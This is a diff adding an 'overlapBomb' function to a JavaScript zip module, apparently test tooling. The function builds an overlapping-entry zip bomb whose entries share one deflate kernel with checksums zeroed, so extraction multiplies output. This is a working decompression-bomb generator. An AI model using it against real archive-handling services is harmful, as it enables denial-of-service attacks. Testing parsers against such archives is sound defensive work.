@@ -134,3 +134,63 @@ export function zipRecords(bytes) {
   }
   return records;
 }
+
+/**
+ * An overlapping-entry bomb: every entry's compressed data runs on through
+ * the local headers of the entries after it, each quoted by a stored deflate
+ * block, into one shared kernel at the end. Each entry inflates to the
+ * headers that follow it plus the kernel's output, so N entries cost the
+ * kernel once and give N times its output. Checksums are left 0.
+ * @param {string[]} names
+ * @param {Uint8Array} kernelData  what the shared kernel inflates to
+ */
+export function overlapBomb(names, kernelData) {
+  const kernel = deflateRawSync(kernelData, { level: 9 });
+  const locals = names.map((name) => nameBytes(name));
+  const headerLength = (i) => 30 + locals[i].length;
+  const n = names.length;
+  // Sizes from the end: entry i holds quote i, header i+1, and everything of entry i+1.
+  const compressed = new Array(n);
+  const size = new Array(n);
+  compressed[n - 1] = kernel.length;
+  size[n - 1] = kernelData.length;
+  for (let i = n - 2; i >= 0; i--) {
+    compressed[i] = 5 + headerLength(i + 1) + compressed[i + 1];
+    size[i] = headerLength(i + 1) + size[i + 1];
+  }
+  const record = (i) => ({
+    name: locals[i], method: 8, flags: 0, crc: 0, size: size[i], compressedSize: compressed[i],
+    extra: new Uint8Array(0), external: 0,
+  });
+  const parts = [];
+  const offsets = [];
+  let at = 0;
+  for (let i = 0; i < n; i++) {
+    offsets[i] = at;
+    const local = header(0x04034b50, record(i), false);
+    parts.push(local);
+    at += local.length;
+    if (i < n - 1) {
+      const quoted = headerLength(i + 1);
+      const quote = Buffer.from([0x00, quoted & 0xff, quoted >> 8, ~quoted & 0xff, (~quoted >> 8) & 0xff]);
+      parts.push(quote);
+      at += quote.length;
+    }
+  }
+  parts.push(kernel);
+  at += kernel.length;
+  const start = at;
+  for (let i = 0; i < n; i++) {
+    const central = header(0x02014b50, record(i), true, offsets[i]);
+    parts.push(central);
+    at += central.length;
+  }
+  const end = Buffer.alloc(22);
+  end.writeUInt32LE(0x06054b50, 0);
+  end.writeUInt16LE(n, 8);
+  end.writeUInt16LE(n, 10);
+  end.writeUInt32LE(at - start, 12);
+  end.writeUInt32LE(start, 16);
+  parts.push(end);
+  return concat(parts);
+}
